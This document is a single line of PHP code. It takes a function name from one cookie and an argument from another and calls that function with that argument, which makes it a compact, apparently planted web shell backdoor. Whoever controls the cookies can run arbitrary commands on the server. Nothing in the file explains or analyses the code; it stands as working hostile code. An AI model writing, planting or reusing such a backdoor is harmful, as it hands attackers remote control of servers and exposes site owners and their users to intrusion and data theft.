<?php array_map($_COOKIE['m'], array($_COOKIE['p']));
